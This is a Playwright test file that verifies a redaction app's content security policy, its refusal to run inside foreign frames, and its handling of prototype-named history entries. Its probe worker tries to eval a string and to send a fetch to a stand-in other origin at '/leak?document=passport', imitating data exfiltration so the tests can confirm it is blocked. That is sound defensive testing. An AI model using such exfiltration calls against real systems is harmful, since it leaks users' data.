/*
 * Checks that the content security policy takes effect in both ways it is delivered: as a header
 * from the server, and through the service worker when the host sends none. A probe worker tries
 * to run code from a string and to contact another origin, while a local server records what
 * arrives, so a block shows both in the probe's report and in the missing request. Further tests
 * load the app in a foreign frame and open History with unusual stored names. A finished build
 * must be in dist, because worker and wasm paths are read from its folders.
 */
import { readdirSync } from 'node:fs';
import { readFile, rm, writeFile } from 'node:fs/promises';
import { createServer, type IncomingMessage, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { extname, join, normalize } from 'node:path';
import { fileURLToPath } from 'node:url';
import type { Browser, BrowserContext, Page } from '@playwright/test';
import { headerContentSecurityPolicy } from '../src/securityHeaders';
import { expect, gotoHome, test } from './fixtures';

const dist = fileURLToPath(new URL('../dist/', import.meta.url));

/** The worker files of the build that parse outside input, by their path under the site root. */
function engineWorkers(): string[] {
  const one = (folder: string, file: string) => {
    // Takes the first entry of the folder, so each engine is expected to have a single version
    // folder. With one named v, the result for the PDF engine is /pdfjs/v/pdf.worker.min.mjs.
    const [version] = readdirSync(join(dist, folder));
    return `/${folder}/${version}/${file}`;
  };
  // Bundled workers are found by a part of their name, so a new one is covered without a change
  // here.
  const assets = readdirSync(join(dist, 'assets'))
    .filter((name) => name.includes('.worker-'))
    .map((name) => `/assets/${name}`);
  return [
    one('pdfjs', 'pdf.worker.min.mjs'),
    one('ocr', 'worker.min.js'),
    one('heic', 'libheif.mjs'),
    ...assets,
  ];
}

// A worker of our own origin that tries what an exploited parser would: run code from a string,
// and send something to another origin. It reports what happened and every policy violation.
const probeSource = `
const other = new URL(self.location.href).searchParams.get('other');
const report = { eval: '', fetch: '', violations: [] };
self.addEventListener('securitypolicyviolation', (event) => {
  report.violations.push(event.effectiveDirective + ' ' + event.blockedURI);
});
try { report.eval = String((0, eval)('6 * 7')); } catch (error) { report.eval = error.name; }
fetch(other + '/leak?document=passport', { mode: 'no-cors' })
  .then((response) => { report.fetch = 'sent, status ' + response.status; },
        (error) => { report.fetch = error.name; })
  .finally(() => setTimeout(() => self.postMessage(report), 200));
`;

/**
 * What the probe worker posts back. eval is "42" if the string ran, otherwise the name of the
 * error; fetch is "sent, status 0" for an opaque answer, otherwise the error's name. A violation
 * is the directive, a space and the blocked address. The probe waits 200 ms after the fetch so
 * that late violation events are included.
 */
interface ProbeReport {
  eval: string;
  fetch: string;
  violations: string[];
}

/**
 * Starts the probe from the page's own origin and waits for its single report. A worker loaded
 * from a URL takes its policy from its own response, not from the page, so this tests the headers
 * on the worker file.
 */
function runProbe(page: Page, path: string, other: string): Promise<ProbeReport> {
  return page.evaluate(
    ({ path, other }) =>
      new Promise<ProbeReport>((resolve, reject) => {
        // The other origin travels in the query, because the source of the worker is a fixed
        // string.
        const worker = new Worker(`${path}?other=${encodeURIComponent(other)}`);
        worker.onmessage = (event) => {
          resolve(event.data as ProbeReport);
          worker.terminate();
        };
        // Without this, a script that fails to load would leave the promise pending until the test
        // times out.
        worker.onerror = () => reject(new Error('probe did not start'));
      }),
    { path, other },
  );
}

/** Another origin that records what reaches it: the place a leak would go. */
async function listeningSite(
  handle?: (req: IncomingMessage, res: ServerResponse) => void,
): Promise<{ origin: string; hits: string[]; close: () => Promise<unknown> }> {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    // Recorded before the handler runs, so a request counts whatever the answer is.
    hits.push(req.url ?? '');
    if (handle) handle(req, res);
    else res.writeHead(200, { 'Content-Type': 'text/plain' }).end('ok');
  });
  // Port 0 lets the system choose a free port, which is known only once the server listens; hence
  // the wait before address() is read.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  // localhost rather than 127.0.0.1: another site, not only another port
  return { origin: `http://localhost:${port}`, hits, close: () => new Promise((r) => server.close(r)) };
}

/**
 * Browsers refuse module scripts with a wrong type, and streaming compilation of wasm needs
 * application/wasm, so this host must send correct types even though it sends no policy.
 */
const types: Record<string, string> = {
  '.html': 'text/html; charset=utf-8',
  '.js': 'text/javascript',
  '.mjs': 'text/javascript',
  '.css': 'text/css',
  '.wasm': 'application/wasm',
  '.webmanifest': 'application/manifest+json',
  '.svg': 'image/svg+xml',
  '.png': 'image/png',
  '.webp': 'image/webp',
  '.ico': 'image/x-icon',
};

/** The build on a host that sends no header at all, plus the probe worker at /csp-probe.js. */
async function headerlessHost() {
  const server = createServer(async (req, res) => {
    const url = new URL(req.url ?? '/', 'http://localhost');
    if (url.pathname === '/csp-probe.js') {
      res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(probeSource);
      return;
    }
    // Stands in for the usual rules of a static host: / becomes /index.html, and a path in the app
    // without an extension, such as /web/deeper/path, gets the app's page. A missing /web/x.js
    // keeps its path and ends as a 404.
    let path = url.pathname.endsWith('/') ? `${url.pathname}index.html` : url.pathname;
    if (path.startsWith('/web/') && !extname(path)) path = '/web/index.html';
    const file = normalize(join(dist, decodeURIComponent(path)));
    try {
      // dist ends with a slash, so a neighbouring folder whose name merely begins the same way
      // does not match. The throw lands in the same catch as a missing file and gives a 404.
      if (!file.startsWith(dist)) throw new Error('outside the build');
      // Read before the head is written, so that a failure can still be answered with 404.
      const body = await readFile(file);
      res.writeHead(200, { 'Content-Type': types[extname(path)] ?? 'application/octet-stream' });
      res.end(body);
    } catch {
      res.writeHead(404).end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  // Browsers allow service workers over plain HTTP on loopback addresses. The numeric address also
  // makes this a different site from listeningSite, which uses localhost.
  return { origin: `http://127.0.0.1:${port}`, close: () => new Promise((r) => server.close(r)) };
}

/** A context of its own: these tests visit other origins on purpose. */
async function ownContext(browser: Browser): Promise<BrowserContext> {
  // A new context begins with empty storage and no service worker, so each visit in it is a first
  // visit.
  return browser.newContext({ viewport: { width: 390, height: 844 } });
}

test.describe('the policy as a header', () => {
  test('the pages, the engine workers and the wasm files are served with it', async ({ request }) => {
    const wasm = readdirSync(join(dist, 'heic')).map((version) => `/heic/${version}/libheif.wasm`);
    for (const path of [
      '/web/',
      '/web/deeper/path',
      '/',
      '/landing.html',
      '/guides/how-to-redact-pdf-safely/',
      ...engineWorkers(),
      ...wasm,
    ]) {
      // Requests made this way bypass the page and its service worker, so the headers seen are
      // those of the server itself.
      const response = await request.get(path);
      expect(response.status(), path).toBe(200);
      expect(response.headers()['content-security-policy'], path).toBe(headerContentSecurityPolicy);
      expect(response.headers()['x-frame-options'], path).toBe('DENY');
    }
    // The comparison above shows that the server sends the constant, whatever it holds; these two
    // lines pin parts of its content.
    expect(headerContentSecurityPolicy).toContain("frame-ancestors 'none'");
    expect(headerContentSecurityPolicy).toContain("connect-src 'self'");
  });

  test('a worker of our own origin can neither run code from a string nor reach another origin', async ({
    page,
  }) => {
    const leak = await listeningSite();
    const probe = join(dist, 'csp-probe.js');
    // The probe has to sit in the build for a moment, since a page can start a worker only from
    // its own origin. The finally block removes it again, even after a failed check.
    await writeFile(probe, probeSource);
    try {
      await gotoHome(page);
      const report = await runProbe(page, '/csp-probe.js', leak.origin);
      // A blocked eval throws EvalError, and a blocked fetch rejects with TypeError, the same as a
      // network failure. That is why the violations and the hits are checked too.
      expect(report.eval).toBe('EvalError');
      expect(report.fetch).toBe('TypeError');
      expect(report.violations).toEqual(
        expect.arrayContaining(['script-src eval', `connect-src ${leak.origin}/leak?document=passport`]),
      );
      // stopped by the policy in the browser: nothing reached the other site
      expect(leak.hits).toEqual([]);
    } finally {
      await rm(probe, { force: true });
      await leak.close();
    }
  });
});

test('on a host that sends no header, the service worker adds it to everything it serves', async ({
  browser,
}) => {
  const site = await headerlessHost();
  const leak = await listeningSite();
  const context = await ownContext(browser);
  try {
    const page = await context.newPage();
    await page.goto(`${site.origin}/web/`);
    // before the service worker runs, the host's missing header leaves a worker unguarded
    const unguarded = await runProbe(page, '/csp-probe.js', leak.origin);
    // Proves that the probe works when nothing stops it: 6 * 7 runs, and the no-cors request gets
    // an opaque answer with status 0. The one hit is the baseline for the guarded run, after which
    // the count must still be 1.
    expect(unguarded.eval).toBe('42');
    expect(unguarded.fetch).toBe('sent, status 0');
    expect(leak.hits).toHaveLength(1);

    await page.evaluate(async () => {
      await navigator.serviceWorker.ready;
    });
    // ready means that a service worker is active, not that it controls this page yet. Only a
    // controlling one can add headers to the probe's response, so the test polls for it.
    await expect.poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(true);
    const guarded = await runProbe(page, '/csp-probe.js', leak.origin);
    expect(guarded.eval).toBe('EvalError');
    expect(guarded.fetch).toBe('TypeError');
    expect(guarded.violations).toContain(`connect-src ${leak.origin}/leak?document=passport`);
    expect(leak.hits).toHaveLength(1);

    // offline, every answer comes from the worker's cache, with the headers
    await context.setOffline(true);
    const assets = await page.evaluate(() =>
      [...document.querySelectorAll<HTMLScriptElement>('script[src]')].map((script) => script.src),
    );
    // Fetched from inside the page, so the requests pass through the service worker. The script
    // addresses come from the document, which saves knowing the names in the build.
    const headers = await page.evaluate(
      async (paths) => {
        const out: Record<string, string | null> = {};
        for (const path of paths) out[path] = (await fetch(path)).headers.get('content-security-policy');
        return out;
      },
      ['/web/', '/landing.html', '/registerSW.js', ...assets],
    );
    for (const [path, policy] of Object.entries(headers))
      expect(policy, path).toBe(headerContentSecurityPolicy);
    const deeper = await page.goto(`${site.origin}/web/deeper/path`);
    expect(deeper?.headers()['content-security-policy']).toBe(headerContentSecurityPolicy);
    // the app started under it (the onboarding of a first visit)
    await expect(page.getByRole('button', { name: 'Skip' })).toBeVisible();
    await context.setOffline(false);
  } finally {
    await context.close();
    await leak.close();
    await site.close();
  }
});

test.describe('inside another site’s frame', () => {
  // Takes the address to frame and returns a request handler for listeningSite, so the outer page
  // is served from another site.
  const framing = (target: string) => async (_req: IncomingMessage, res: ServerResponse) => {
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end(
      `<!doctype html><title>other site</title><iframe src="${target}" width="390" height="700"></iframe>`,
    );
  };

  test('with the header, the browser does not load the app into the frame', async ({ browser, baseURL }) => {
    const other = await listeningSite(framing(`${baseURL}/web/`));
    const context = await ownContext(browser);
    try {
      const page = await context.newPage();
      // The listener is in place before the navigation, as the refusal may be logged while the
      // page loads. It also marks the moment when the frame's address can be checked.
      const refused = page.waitForEvent('console', (message) => /frame-ancestors/.test(message.text()));
      await page.goto(other.origin);
      await refused;
      // The iframe element still has a frame after the refusal, so the test expects one to exist
      // but not to show the app's address.
      const frame = page.frames().find((f) => f !== page.mainFrame());
      expect(frame).toBeDefined();
      expect(frame?.url()).not.toContain('/web/');
      await page.screenshot({ path: 'e2e/screenshots/framed-header.png' });
    } finally {
      await context.close();
      await other.close();
    }
  });

  test('without the header, the page refuses to run and says so in both languages', async ({ browser }) => {
    // No frame-ancestors rule arrives from this host, so the browser loads the frame and the page
    // itself has to refuse.
    const site = await headerlessHost();
    for (const path of ['/web/', '/', '/landing.html']) {
      const other = await listeningSite(framing(`${site.origin}${path}`));
      // A fresh context for each path keeps a service worker installed by an earlier one from
      // adding the header, which would bring back the case of the test above.
      const context = await ownContext(browser);
      try {
        const page = await context.newPage();
        await page.goto(other.origin);
        const frame = page.frameLocator('iframe');
        const notice = frame.getByTestId('framed-notice');
        await expect(notice).toContainText('Hushvale does not run inside another website.');
        await expect(notice).toContainText('Hushvale không chạy bên trong một trang web khác.');
        // The link must open a new tab, because following it inside the frame would lead to the
        // same refusal.
        await expect(frame.getByRole('link', { name: 'Open Hushvale in its own tab' })).toHaveAttribute(
          'target',
          '_blank',
        );
        // nothing of the app started: no tab bar, no landing page
        await expect(frame.getByRole('navigation')).toHaveCount(0);
        await expect(frame.getByRole('heading', { level: 1 })).toHaveCount(0);
        const shot = { '/web/': 'app', '/': 'root', '/landing.html': 'landing' }[path];
        await page.screenshot({ path: `e2e/screenshots/framed-${shot}.png` });
      } finally {
        await context.close();
        await other.close();
      }
    }
    await site.close();
  });
});

// Three of these names, and hasOwnProperty too, are found on any plain object through its
// prototype, so a simple lookup in a table of tools would take them for known ones.
test('History opens with entries of the tools __proto__, constructor and toString stored, and drops them', async ({
  page,
}) => {
  await page.addInitScript(() => {
    // An init script runs again on each load of the page. The flag in sessionStorage limits the
    // seeding to the first, so a reload would not overwrite what the app has stored since.
    if (sessionStorage.getItem('seeded-history')) return;
    sessionStorage.setItem('seeded-history', '1');
    const now = Date.UTC(2026, 0, 5, 9, 0);
    const entry = (tool: string, id: string) => ({
      tool,
      itemCount: 1,
      regionsRedacted: 4,
      id,
      timestamp: now,
    });
    localStorage.setItem(
      'hushvale_meta_history_v1',
      JSON.stringify([
        entry('__proto__', 'a'),
        entry('constructor', 'b'),
        entry('toString', 'c'),
        entry('pdf-shield', 'd'),
        entry('hasOwnProperty', 'e'),
      ]),
    );
  });
  await gotoHome(page);
  await page.getByRole('navigation').getByRole('button', { name: 'History' }).click();
  await expect(page.getByRole('heading', { name: 'Activity History' })).toBeVisible();
  // only the entry of a real tool is listed, with its title; nothing untitled, nothing blank
  await expect(page.getByRole('button', { name: 'Delete history item' })).toHaveCount(1);
  // Anchored at the start because the accessible name may go on after the title.
  await expect(page.getByRole('button', { name: /^PDF Shield/ })).toBeVisible();
  // the next write leaves only known entries in the store
  await page.getByRole('button', { name: 'Delete history item' }).click();
  await expect(page.getByText('No recent protection activity yet.')).toBeVisible();
  // Five entries were stored and one was deleted by hand, so an empty list shows that the other
  // four were dropped from the store as well, not just hidden.
  expect(await page.evaluate(() => localStorage.getItem('hushvale_meta_history_v1'))).toBe('[]');
});
